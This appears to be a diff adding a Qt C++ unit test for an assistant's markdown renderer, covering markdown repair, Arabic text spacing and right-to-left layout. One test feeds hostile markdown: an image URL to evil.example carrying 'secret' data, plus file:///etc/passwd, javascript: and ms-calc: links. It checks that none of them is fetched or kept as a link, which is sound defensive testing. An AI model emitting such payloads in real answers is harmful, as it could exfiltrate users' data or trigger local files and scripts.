@@ -1,0 +1,106 @@
+// How the assistant's markdown is mended and read.
+#include "activities/AnswerMarkdown.h"
+#include "activities/AnswerStyle.h"
+
+#include <QTest>
+#include <QTextBlock>
+#include <QTextTable>
+
+class AnswerTextTest : public QObject
+{
+    Q_OBJECT
+
+private Q_SLOTS:
+    void mendsMarkdown_data()
+    {
+        QTest::addColumn<QString>("written");
+        QTest::addColumn<QString>("mended");
+        const auto row = [](const char *name, const QString &written, const QString &mended) {
+            QTest::newRow(name) << written << mended;
+        };
+        row("line ends", "a\r\nb\rc", "a\nb\nc");
+        row("bold within a number", "**12**345 and **1234**5", "**12345** and **1234**5");
+        row("cut off in bold", "one **two** three **", "one **two** three");
+        row("cut off in all", "one **_`", "one");
+        row("ends in bold", "one **two**", "one **two**");
+        row("ends in bold and italic", "***one***", "***one***");
+        row("ends in code", "one `two`", "one `two`");
+        row("ends in a block of code", "```\na * b\n\nc\n```", "```\na * b\n\nc\n```");
+        row("a list's marks", "* one\n* two *three*", "* one\n* two *three*");
+        row("a sum", "2 * 3 = *6*", "2 * 3 = *6*");
+        row("glued words", "نعم.ثم:هنا،وهناك؛أيضا", "نعم. ثم: هنا، وهناك؛ أيضا");
+        row("glued numbers", "في2024م", "في 2024 م");
+        row("a time", "الساعة ٣:٤٥ مساء", "الساعة ٣:٤٥ مساء");
+        row("code stays", "`س2` و\n```\nس2=ص3\n```\nس2", "`س2` و\n```\nس2=ص3\n```\nس 2");
+        row("links stay", "[س2](https://a.b/س2) https://a.b/س2.ص", "[س 2](https://a.b/س2) https://a.b/س2.ص");
+        row("blank", " \n\r\n ", "");
+    }
+    void mendsMarkdown()
+    {
+        QFETCH(const QString, written);
+        QTEST(repairAnswer(written), "mended");
+    }
+
+    void fetchesAndStartsNothing()
+    {
+        QTextDocument answer;
+        readAnswer(answer,
+                   "![a *cat*](http://evil.example/?said=secret) <img src='http://evil.example/'> ![][x]\n\n"
+                   "[local](file:///etc/passwd) [script](javascript:alert(1)) [program](ms-calc:) [web](https://tavu.example/a)\n\n"
+                   "[x]: http://evil.example/x.png",
+                   style());
+        QStringList links;
+        for (QTextBlock block = answer.begin(); block.isValid(); block = block.next()) {
+            for (auto each = block.begin(); !each.atEnd(); ++each) {
+                QVERIFY(!each.fragment().charFormat().isImageFormat());
+                if (each.fragment().charFormat().isAnchor())
+                    links << each.fragment().charFormat().anchorHref();
+            }
+        }
+        QCOMPARE(links, QStringList("https://tavu.example/a"));
+        const QString text = answer.toPlainText();
+        QVERIFY2(text.contains("cat") && text.contains("<img src") && text.contains("local script program"), qPrintable(text));
+    }
+
+    // In an Arabic answer all stands from right to left, but an English sentence in it keeps its order, and code its side.
+    void standsWhereItIsRead()
+    {
+        const auto directions = [](const QString &markdown) {
+            QTextDocument answer;
+            readAnswer(answer, markdown, style());
+            QString directions;
+            for (QTextBlock block = answer.begin(); block.isValid(); block = block.next())
+                directions += block.textDirection() == Qt::RightToLeft ? 'R' : 'L';
+            return directions;
+        };
+        QCOMPARE(directions("# Cities\n\n- Paris\n- Rome"), "LLL");
+        QCOMPARE(directions("Bonjour à tous, ليلى !\n\nليلى"), "LL");
+        QCOMPARE(directions("# المدن\n\n- Paris\n- روما\n\n```\nx = 1\n```"), "RRRL");
+    }
+
+    void readsTablesFromTheRight()
+    {
+        const auto firstRow = [](const QString &markdown) {
+            QTextDocument answer;
+            readAnswer(answer, markdown, style());
+            const auto *table = qobject_cast<QTextTable *>(answer.rootFrame()->childFrames().value(0));
+            QStringList cells;
+            for (int column = 0; table && column < table->columns(); ++column)
+                cells << table->cellAt(0, column).firstCursorPosition().block().text();
+            return cells;
+        };
+        QCOMPARE(firstRow("|A|B|C|\n|---|---|---|\n|1|2|3|"), (QStringList{"A", "B", "C"}));
+        QCOMPARE(firstRow("|أ|ب|ت|\n|---|---|---|\n|1|2|3|"), (QStringList{"ت", "ب", "أ"}));
+    }
+
+private:
+    static AnswerStyle style()
+    {
+        QFont font;
+        font.setPixelSize(20);
+        return {font, Qt::black};
+    }
+};
+
+QTEST_MAIN(AnswerTextTest)
+#include "test_answer_text.moc"
